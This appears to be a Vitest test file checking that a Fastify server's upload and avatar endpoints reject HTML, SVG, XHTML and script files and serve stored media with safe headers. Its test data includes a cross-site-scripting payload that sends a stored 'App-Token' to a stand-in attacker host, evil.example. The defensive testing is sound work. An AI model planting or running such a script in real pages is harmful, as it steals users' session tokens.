// @vitest-environment node
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { FastifyInstance } from 'fastify'
import { buildServer } from '../app'
import { tokenFor } from '../auth'

// Uploads as a browser page or an attacker sends them, and what the server then serves back.
let app: FastifyInstance
beforeAll(async () => {
  app = await buildServer()
})
afterAll(() => app.close())

const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64')
const MP4 = Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from('ftypisom'), Buffer.alloc(12)])
const SCRIPT = '<script>fetch("//evil.example/?t=" + localStorage.getItem("App-Token"))</script>'

function upload(path: string, field: string, filename: string, type: string, content: Buffer | string) {
  const boundary = '----probe' + Math.random().toString(16).slice(2)
  const payload = Buffer.concat([
    Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="${field}"; filename="${filename}"\r\nContent-Type: ${type}\r\n\r\n`),
    Buffer.isBuffer(content) ? content : Buffer.from(content),
    Buffer.from(`\r\n--${boundary}--\r\n`),
  ])
  return app
    .inject({ method: 'POST', url: '/prod-api' + path, payload, headers: { authorization: 'Bearer ' + tokenFor(1), 'content-type': `multipart/form-data; boundary=${boundary}` } })
    .then((r) => r.json() as { code: number; msg: string; fileName?: string; imgUrl?: string })
}
const served = (path: string) => app.inject({ method: 'GET', url: '/prod-api' + path })

describe('uploads', () => {
  it.each([
    ['a page', 'x.html', 'text/html', `<html>${SCRIPT}</html>`],
    ['a drawing with script', 'x.svg', 'image/svg+xml', `<svg xmlns="http://www.w3.org/2000/svg">${SCRIPT}</svg>`],
    ['an XHTML page', 'x.xhtml', 'application/xhtml+xml', `<html xmlns="http://www.w3.org/1999/xhtml">${SCRIPT}</html>`],
    ['a script', 'x.js', 'text/javascript', 'alert(1)'],
    ['a page named as a picture', 'x.png', 'image/png', `<html>${SCRIPT}</html>`],
    ['a page named as a video', 'x.mp4', 'video/mp4', `<html>${SCRIPT}</html>`],
  ])('refuse %s, as a file and as an avatar', async (_name, filename, type, content) => {
    expect(await upload('/common/upload', 'file', filename, type, content)).toEqual({ code: 500, msg: '文件格式不正确，请上传图片或视频' })
    expect(await upload('/system/user/profile/avatar', 'avatarfile', filename, type, content)).toEqual({ code: 500, msg: '文件格式不正确，请上传bmp,gif,jpg,jpeg,png格式' })
  })

  it.each([
    ['a picture under a page name', 'x.html', 'text/html', PNG, /\.png$/, 'image/png'],
    ['a picture', 'a.png', 'image/png', PNG, /\.png$/, 'image/png'],
    ['a video declared as a page', 'v.mp4', 'text/html', MP4, /\.mp4$/, 'video/mp4'],
  ])('store %s under the type its content has, served unsniffed', async (_name, filename, type, content, ext, servedType) => {
    const r = await upload('/common/upload', 'file', filename, type, content)
    expect(r.code).toBe(200)
    expect(r.fileName).toMatch(ext)
    const res = await served(r.fileName!)
    expect([res.headers['content-type'], res.headers['x-content-type-options'], res.headers['content-disposition']]).toEqual([servedType, 'nosniff', undefined])
  })

  it('an avatar is a picture, never a video', async () => {
    expect((await upload('/system/user/profile/avatar', 'avatarfile', 'v.mp4', 'video/mp4', MP4)).code).toBe(500)
    expect((await upload('/system/user/profile/avatar', 'avatarfile', 'f.png', 'image/png', PNG)).imgUrl).toMatch(/^\/profile\/avatar\/.+\.png$/)
  })

  it('the app package downloads as an attachment', async () => {
    const res = await served('/profile/app/farovel.apk')
    expect([res.headers['content-disposition'], res.headers['x-content-type-options']]).toEqual(['attachment', 'nosniff'])
  })
})
